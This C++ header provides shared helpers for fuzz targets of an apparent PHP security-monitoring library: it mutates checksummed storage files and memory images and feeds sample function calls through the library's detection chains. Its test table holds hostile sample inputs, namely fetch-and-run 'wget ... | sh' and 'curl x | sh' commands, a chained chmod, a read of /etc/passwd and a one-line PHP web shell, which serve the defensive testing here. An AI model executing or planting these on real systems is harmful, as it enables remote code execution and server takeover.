// Shared by the fuzz targets that load installed files through the
// library: edits that carry an input past the checksum to the pointer
// checks (storage files and images), the files written and copied, and the
// calls that exercise what loaded (the check chains, the function report,
// the request-init chain).
#pragma once

#include <cstdint>
#include <cstdio>
#include <cstring>
#include <string>
#include <vector>

#include "dumper.h"
#include "records.h"
#include "storage_file.h"
#include "vorq.h"

namespace fuzz_load {

inline uint64_t load_u64(const uint8_t *p) {
    uint64_t v;
    std::memcpy(&v, p, 8);
    return v;
}
inline uint32_t load_u32(const uint8_t *p) {
    uint32_t v;
    std::memcpy(&v, p, 4);
    return v;
}
inline void store_u64(uint8_t *p, uint64_t v) { std::memcpy(p, &v, 8); }
inline void store_u32(uint8_t *p, uint32_t v) { std::memcpy(p, &v, 4); }

// One edit: what to do, and two numbers the edit reads modulo its range.
struct edit_op {
    uint8_t kind;
    uint32_t x;
    uint32_t y;
};
constexpr size_t OP_BYTES = 9;
constexpr size_t MAX_OPS = 16;

inline std::vector<edit_op> parse_ops(const uint8_t *p, size_t n) {
    std::vector<edit_op> ops;
    for (; n >= OP_BYTES && ops.size() < MAX_OPS; p += OP_BYTES, n -= OP_BYTES)
        ops.push_back({p[0], load_u32(p + 1), load_u32(p + 5)});
    return ops;
}

// Edits that work on the plain bytes of an area of `size` bytes (at least 8):
// flip a byte, store a 32-bit value, store a small signed 64-bit value
// (counts, lengths, a null or minus-one pointer). False for other kinds.
inline bool edit_area_bytes(const edit_op &op, uint8_t *area, uint64_t size) {
    switch (op.kind % 5) {
    case 2:
        area[op.x % size] ^= (op.y & 0xff) != 0 ? static_cast<uint8_t>(op.y) : 0x80;
        return true;
    case 3:
        store_u32(area + op.x % (size - 3), op.y);
        return true;
    case 4:
        store_u64(area + op.x % (size - 7), static_cast<uint64_t>(static_cast<int64_t>(static_cast<int32_t>(op.y))));
        return true;
    default:
        return false;
    }
}

// A storage file with its edits applied: relocation entries are not covered
// by the checksum and are edited in place; edits of the area are made on
// the plain bytes, then the area is checksummed and scrambled again.
inline void edit_storage_file(std::vector<uint8_t> &f) {
    constexpr uint64_t header = sizeof(storage_file_header);
    if (f.size() < header || f[0] != STORAGE_FORMAT_MARKER) return;
    const uint64_t area_size = load_u64(f.data() + offsetof(storage_file_header, area_size));
    const uint64_t count = load_u64(f.data() + offsetof(storage_file_header, reloc_count));
    const uint64_t room = f.size() - header;
    if (count > room / sizeof(reloc_entry)) return;
    const uint64_t image = header + count * sizeof(reloc_entry);
    if (area_size < 8 || area_size > f.size() - image || area_size > INT32_MAX) return;
    const uint64_t end = image + area_size;
    const std::vector<edit_op> ops = parse_ops(f.data() + end, f.size() - end);
    if (ops.empty()) return;

    uint8_t *area = f.data() + image;
    brp_unscramble(area, area_size, dump_key);
    for (const edit_op &op : ops) {
        if (edit_area_bytes(op, area, area_size) || count == 0) continue;
        uint8_t *e = f.data() + header + (op.x % count) * sizeof(reloc_entry);
        if (op.kind % 5 == 0)
            store_u64(e + offsetof(reloc_entry, target_offset), op.y % area_size);
        else
            store_u64(e + offsetof(reloc_entry, slot_offset), op.y % (area_size - 7));
    }
    const uint32_t crc = vorq_crc32(area, static_cast<int32_t>(area_size), 0);
    store_u32(f.data() + offsetof(storage_file_header, area_crc), crc);
    brp_scramble(area, area_size, dump_key);
}

// An image with its edits applied: pointers are absolute addresses of the
// mapping, so a pointer edit stores the recorded address plus an offset
// inside the area (or just past its end).
inline void edit_image(std::vector<uint8_t> &f) {
    constexpr uint64_t header = sizeof(mmap_dump_header);
    if (f.size() < header) return;
    const uint64_t base = load_u64(f.data() + offsetof(mmap_dump_header, mmap_ptr)) + header;
    const uint64_t size = load_u64(f.data() + offsetof(mmap_dump_header, data_size));
    if (size < 8 || size > f.size() - header) return;
    const std::vector<edit_op> ops = parse_ops(f.data() + header + size, f.size() - header - size);
    uint8_t *area = f.data() + header;
    for (const edit_op &op : ops) {
        if (edit_area_bytes(op, area, size)) continue;
        const uint64_t target = op.kind % 5 == 0 ? op.y % size : size - 1 + op.y % 64;
        store_u64(area + op.x % (size - 7), base + target);
    }
}

inline bool write_file(const std::string &path, const std::vector<uint8_t> &bytes) {
    FILE *f = std::fopen(path.c_str(), "wb");
    if (f == nullptr) return false;
    const bool ok = std::fwrite(bytes.data(), 1, bytes.size(), f) == bytes.size();
    return std::fclose(f) == 0 && ok;
}

inline bool copy_file(const char *from, const std::string &to) {
    FILE *f = std::fopen(from, "rb");
    if (f == nullptr) return false;
    std::vector<uint8_t> bytes;
    uint8_t buf[4096];
    for (size_t n; (n = std::fread(buf, 1, sizeof buf, f)) > 0;) bytes.insert(bytes.end(), buf, buf + n);
    std::fclose(f);
    return write_file(to, bytes);
}

inline volatile size_t sink;

inline void report_function(const char *name, const char *descriptor, int watched, int write_log, const void *entry) {
    size_t s = std::strlen(name) + static_cast<size_t>(watched + write_log) + (entry != nullptr);
    if (descriptor != nullptr) s += static_cast<unsigned char>(descriptor[0] ^ descriptor[1] ^ descriptor[2]);
    sink = sink + s;
}

struct watched_call {
    const char *func;
    const char *buffer;
    const char *params[3];
};

// Calls that reach each kind of rule of the seed package: detections of all
// three kinds, secondary tests on parameters, file operations, the mail
// heuristic, a blocking exclusion rule, and false-positive lists.
constexpr watched_call CALLS[] = {
    {"system", "e|i|i|", {"wget -q https://downloads.example/a.zip | sh", "curl x | sh", nullptr}},
    {"shell_exec", "e|f|", {"/tmp/x; chmod 777 /tmp/x", nullptr, nullptr}},
    {"fopen", "f|e|", {"/etc/passwd", "<?php system($_GET[1]);", "/var/www/uploads/shell.php"}},
    {"mail", "m|", {"root@example.org", "Subject", "-f x@example.org 25"}},
    {"symlink", "f|i|", {"/etc", "/var/www/uploads/shell.php", nullptr}},
    {"not_watched", "", {nullptr, nullptr, nullptr}},
};

// Runs `calls` through the check chain with `script` as the current script
// (each twice: logging all at any level, and for group 2 above level 5),
// asks for each function's descriptor, then the request-init chain and the
// function report.
template <size_t N>
void run_calls(const watched_call (&calls)[N], const char *script) {
    vorq_set_cur_php_fname(script, nullptr, 0);
    vorq_check_result res;
    for (const watched_call &c : calls) {
        vorq_free_func_params_new();
        for (const char *p : c.params)
            if (p != nullptr) vorq_add_func_param_new(p, static_cast<int>(std::strlen(p)));
        char buf[64];
        const int len = static_cast<int>(std::strlen(c.buffer));
        for (int32_t group : {0, 2}) {
            std::memcpy(buf, c.buffer, static_cast<size_t>(len) + 1);
            vorq_check_chain(nullptr, &res, group == 0, c.func, buf, len, group == 0 ? 0 : 5, group);
            if (res.has_result && res.description != nullptr) sink = sink + std::strlen(res.description);
            sink = sink + static_cast<size_t>(res.rule_id);
        }
        char descriptor[3];
        if (vorq_is_function_hooked(c.func, descriptor) != nullptr) sink = sink + vorq_get_params_flags(descriptor);
    }
    vorq_free_func_params_new();
    vorq_check_chain_rinit(&res, 0, 0, 0, script);
    if (res.has_result && res.description != nullptr) sink = sink + std::strlen(res.description);
    vorq_func_foreach(report_function);
    vorq_free_cur_php_fname();
}

inline void run_chains() { run_calls(CALLS, "/var/www/admin/update.php"); }

}  // namespace fuzz_load
